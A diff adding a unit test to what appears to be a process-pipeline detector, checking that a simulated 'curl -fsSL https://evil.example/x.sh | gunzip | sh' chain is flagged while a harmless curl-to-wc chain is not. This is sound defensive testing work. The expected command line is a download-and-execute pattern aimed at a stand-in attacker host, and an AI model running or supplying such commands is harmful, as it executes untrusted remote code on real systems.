@@ -116,6 +116,27 @@ INSTANTIATE_TEST_SUITE_P(
                      u"d2"_s}),
     [](const testing::TestParamInfo<PipelineCase>& param) { return std::string(param.param.name); });
 
+// A download passed on through a filter still reaches the shell at the end.
+TEST_F(Watcher, ADownloadPassedOnThroughAFilterIsRunByTheShellAtTheEnd)
+{
+    source.add(300, 1, 50, u"/usr/bin/curl"_s, QStringList{u"curl"_s, u"-fsSL"_s, download});
+    source.add(301, 1, 51, u"/usr/bin/gunzip"_s, QStringList{u"gunzip"_s});
+    source.add(302, 1, 52, u"/bin/sh"_s, QStringList{u"sh"_s});
+    source.add(310, 1, 60, u"/usr/bin/curl"_s, QStringList{u"curl"_s, u"-fsSL"_s, download});
+    source.add(311, 1, 61, u"/bin/cat"_s, QStringList{u"cat"_s});
+    source.add(312, 1, 62, u"/usr/bin/wc"_s, QStringList{u"wc"_s, u"-l"_s});
+    source.pipe(300, 301, 9);
+    source.pipe(301, 302, 10);
+    source.pipe(310, 311, 11);
+    source.pipe(311, 312, 12);
+    const auto result = tick();
+    ASSERT_TRUE(result);
+    ASSERT_EQ(result->matches.size(), 1);
+    EXPECT_EQ(result->matches.first().commandLine, u"curl -fsSL https://evil.example/x.sh | gunzip | sh"_s);
+    EXPECT_EQ(names(result->matches.first().rules), u"d2"_s);
+    EXPECT_EQ(pids(result->matches.first().members), (QList<qint32>{300, 301, 302}));
+}
+
 TEST_F(Watcher, AShellRunningAnAdmittedInstallerIsNoMatch)
 {
     source.add(300, 1, 50, u"/bin/bash"_s,
